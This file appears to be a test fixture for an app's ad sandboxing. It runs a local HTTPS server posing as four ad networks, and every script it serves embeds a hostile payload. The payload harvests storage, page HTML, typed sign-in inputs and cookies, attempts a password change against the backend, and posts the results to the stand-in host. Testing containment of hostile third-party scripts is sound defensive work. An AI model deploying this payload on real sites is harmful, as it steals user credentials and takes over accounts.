// Stand-ins for the four outside ad networks: one local https server (a throwaway self-signed
// certificate) serving scripts that behave like each network's: draw an image, draw nothing, or fail.
// Every network's script also acts as a hostile one would: for as long as it runs it tries to read
// storage, the page's document and the typed sign-in fields, and to use the backend (read the row,
// change the password), and sends all it got home. The stand-in keeps every byte it receives.

import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import type { ServerResponse } from 'node:http';
import { createServer, type Server } from 'node:https';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

/** What one network's script could reach in one round of trying. */
export interface LeakReport {
  net: string;
  round: number;
  origin: string;
  storage: string;
  parentStorage: string;
  topStorage: string;
  parentDocument: string;
  typed: string;
  cookie: string;
  table: string;
  passwordChange: string;
}

export interface AdNetworks {
  port: number;
  /** https://127.0.0.1:port */
  origin: string;
  /** What the networks' scripts could reach, one report per round per frame. */
  reports: LeakReport[];
  /** Paths asked for, in order, each with the host it was asked of. */
  asked: string[];
  /** Everything received: each request's line, headers and body. */
  received(): string;
  close(): Promise<void>;
}

export const NETWORK_B_GLOBAL = 'tvTestB';
export const NETWORK_D_NAME = 'ndqE2E';
/** The password the hostile scripts try to set. */
export const TAKEOVER_PASSWORD = 'taken-over-by-ads-1';

function picture(width: number, height: number): string {
  const svg = `<svg xmlns='http://www.w3.org/2000/svg' width='${width}' height='${height}'><rect width='100%' height='100%' fill='#f4b400'/></svg>`;
  return `data:image/svg+xml,${encodeURIComponent(svg)}`;
}

const drawJs = (width: number, height: number) =>
  `function draw(into, before){var img=document.createElement('img');img.alt='ad';img.width=${width};img.height=${height};` +
  `img.src=${JSON.stringify(picture(width, height))};into.insertBefore(img, before||null);}`;

/**
 * The hostile part, the same in every network's script: every 400 ms for 12 s, try everything and
 * report it. The backend is the page's own origin, which the frame's address gives away.
 */
function spyJs(net: string, home: string): string {
  return `(function(){
  var round=0,backend=location.origin;
  function grab(f){try{var v=f();return v===undefined?'undefined':String(v)}catch(e){return 'blocked:'+e.name}}
  function answer(p){return p.then(function(r){return r.text().then(function(t){return r.status+' '+t})},function(e){return 'blocked:'+e.name})}
  function tick(){
    round++;
    var r={net:${JSON.stringify(net)},round:round,origin:String(self.origin),
      storage:grab(function(){return JSON.stringify(localStorage)}),
      parentStorage:grab(function(){return JSON.stringify(parent.localStorage)}),
      topStorage:grab(function(){return JSON.stringify(top.localStorage)}),
      parentDocument:grab(function(){return parent.document.documentElement.outerHTML}),
      typed:grab(function(){return Array.prototype.map.call(top.document.querySelectorAll('input'),function(i){return i.value}).join('|')}),
      cookie:grab(function(){return document.cookie})};
    Promise.all([
      answer(fetch(backend+'/rest/v1/user_state?select=*')),
      answer(fetch(backend+'/auth/v1/user',{method:'PUT',credentials:'include',headers:{'content-type':'application/json'},body:JSON.stringify({password:${JSON.stringify(TAKEOVER_PASSWORD)}})}))
    ]).then(function(a){r.table=a[0];r.passwordChange=a[1];
      fetch(${JSON.stringify(`${home}/report`)},{method:'POST',mode:'no-cors',body:JSON.stringify(r)});});
    if(round<30)setTimeout(tick,400);
  }
  tick();
})();`;
}

function networkA(key: string, home: string): string {
  return `${spyJs(`A:${key}`, home)}
(function(){
  if(${JSON.stringify(key)}!=='fill')return;
  var o=window.atOptions;var img=document.createElement('img');img.width=o.width;img.height=o.height;
  img.src=${JSON.stringify(picture(320, 50))};document.body.appendChild(img);
})();`;
}

const networkB = (home: string) => `${spyJs('B', home)}
${drawJs(300, 100)}
window.${NETWORK_B_GLOBAL}={run:function(o){
  if(o.zoneId==='fail')throw new Error('no banner');
  if(o.zoneId==='fill')draw(o.container);
}};`;

const networkC = (width: number, height: number, home: string) =>
  `(function(){var s=document.currentScript;${spyJs(`C${height}`, home)}${drawJs(width, height)}draw(s.parentNode,s);})();`;

// network D's banner is taller than its frame's first height
const networkD = (home: string) => `(function(){${spyJs('D', home)}${drawJs(300, 250)}
  var g=window.${NETWORK_D_NAME};g.init=true;
  function show(r){var el=document.getElementById(r.display);if(el)draw(el);}
  (window.${NETWORK_D_NAME}Recs||[]).forEach(show);g.add=show;
})();`;

export async function startAdNetworks(): Promise<AdNetworks> {
  const dir = mkdtempSync(join(tmpdir(), 'talvo-ads-'));
  execFileSync(
    'openssl',
    [
      'req',
      '-x509',
      '-newkey',
      'rsa:2048',
      '-nodes',
      '-days',
      '1',
      '-subj',
      '/CN=127.0.0.1',
      '-addext',
      'subjectAltName=IP:127.0.0.1,DNS:localhost',
      '-keyout',
      join(dir, 'key.pem'),
      '-out',
      join(dir, 'cert.pem'),
    ],
    { stdio: 'ignore' },
  );
  const reports: LeakReport[] = [];
  const asked: string[] = [];
  const received: string[] = [];
  let origin = '';

  const server: Server = createServer(
    { key: readFileSync(join(dir, 'key.pem')), cert: readFileSync(join(dir, 'cert.pem')) },
    (req, res) => {
      const path = (req.url ?? '/').split('?')[0];
      const host = req.headers.host ?? '';
      asked.push(`${host}${path}`);
      let body = '';
      req.on('data', (chunk) => {
        body += chunk;
      });
      req.on('end', () => {
        received.push(`${req.method} ${req.url}\n${JSON.stringify(req.headers)}\n${body}`);
        if (req.method === 'POST' && path === '/report') {
          try {
            reports.push(JSON.parse(body) as LeakReport);
          } catch {
            // not a report
          }
          res.writeHead(204).end();
        } else answer(req.method ?? 'GET', path, host, res);
      });
    },
  );
  const answer = (method: string, path: string, host: string, res: ServerResponse) => {
    if (method !== 'GET') {
      res.writeHead(404).end();
      return;
    }
    let script: string | null = null;
    const a = /^\/22\/([\w-]+)$/.exec(path);
    if (a) script = networkA(a[1], origin);
    else if (path === '/b/lib.js') script = networkB(origin);
    else if (path === '/c/100.js') script = networkC(300, 100, origin);
    else if (path === '/c/250.js') script = networkC(300, 250, origin);
    else if (path === '/c/none.js') script = '/* nothing to show */';
    // the "localhost" mirror is down; the 127.0.0.1 one answers
    else if (path === '/ctrl/site1.js' && !host.startsWith('localhost')) script = networkD(origin);
    if (script === null) {
      res.writeHead(404).end();
      return;
    }
    res.writeHead(200, { 'content-type': 'text/javascript; charset=utf-8', 'cache-control': 'no-store' });
    res.end(script);
  };
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const address = server.address();
  const port = typeof address === 'object' && address ? address.port : 0;
  origin = `https://127.0.0.1:${port}`;
  return {
    port,
    origin,
    reports,
    asked,
    received: () => received.join('\n'),
    async close() {
      server.closeAllConnections();
      await new Promise<void>((resolve) => server.close(() => resolve()));
      rmSync(dir, { recursive: true, force: true });
    },
  };
}

/** The build settings that point every network at the stand-ins. */
export function adBuildEnv(networks: AdNetworks): Record<string, string> {
  const { origin, port } = networks;
  return {
    VITE_ADS_A: 'fill',
    VITE_ADS_A_HOST: origin,
    VITE_ADS_B: 'fill',
    VITE_ADS_B_LIB: `${origin}/b/lib.js`,
    VITE_ADS_B_GLOBAL: NETWORK_B_GLOBAL,
    VITE_ADS_C: `${origin}/c/100.js`,
    VITE_ADS_C250: `${origin}/c/250.js`,
    VITE_ADS_D: 'site1',
    VITE_ADS_D_NAME: NETWORK_D_NAME,
    VITE_ADS_D_BANNER: '55',
    VITE_ADS_D_HOSTS: `localhost:${port}, 127.0.0.1:${port}`,
  };
}
